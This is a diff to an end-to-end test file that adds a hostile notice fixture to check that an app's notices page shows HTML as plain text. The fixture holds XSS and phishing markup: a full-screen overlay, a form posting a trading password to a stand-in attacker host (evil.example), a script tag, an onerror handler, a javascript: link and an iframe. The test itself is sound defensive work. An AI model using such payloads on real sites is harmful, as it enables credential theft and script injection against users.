@@ -4,6 +4,25 @@ import { useJourney } from './harness';
 import { reachBottom, route } from './contract-lists.kit';
 
 const journey = useJourney();
+
+/**
+ * A notice written to harm the app that shows it: a layer over the whole screen, a form that
+ * posts elsewhere, scripts, event attributes and javascript: links. Shown, it must be text only.
+ */
+const HOSTILE_NOTICE = {
+  id: '700',
+  title: '关于系统维护的重要提示',
+  update_time: '2024-03-20 18:00:00',
+  content: [
+    '<p>系统将于本周六 22:00 维护。</p>',
+    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#000;color:#fff" onclick="alert(1)">请重新登录</div>',
+    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="交易密码"><button>提交</button></form>',
+    '<script>window.__noticeHacked = 1</script>',
+    '<img src="x" onerror="window.__noticeHacked = 2">',
+    '<p><a href="javascript:window.__noticeHacked=3">查看详情</a> <a href="#/pages/login/login">重新登录</a> <a href="https://example.com/notice">公告原文</a></p>',
+    '<iframe src="https://evil.example/"></iframe>',
+  ].join(''),
+};
 const shown = (page: Page, name: string) => page.locator(`.qv-page:visible [data-test="${name}"]`);
 
 describe('notices', () => {
@@ -15,6 +34,8 @@ describe('notices', () => {
       dialogs.push(d.message());
       void d.dismiss();
     });
+    // The newest notice is the hostile one, in place of the demo's maintenance notice.
+    j.sim.state.fixedMarket.notices[0] = { ...HOSTILE_NOTICE };
     await page.goto(j.at('pages/index/home'));
     await shown(page, 'notice-more').click();
     await expect.poll(() => route(page)).toBe('subPackages/notice/index');
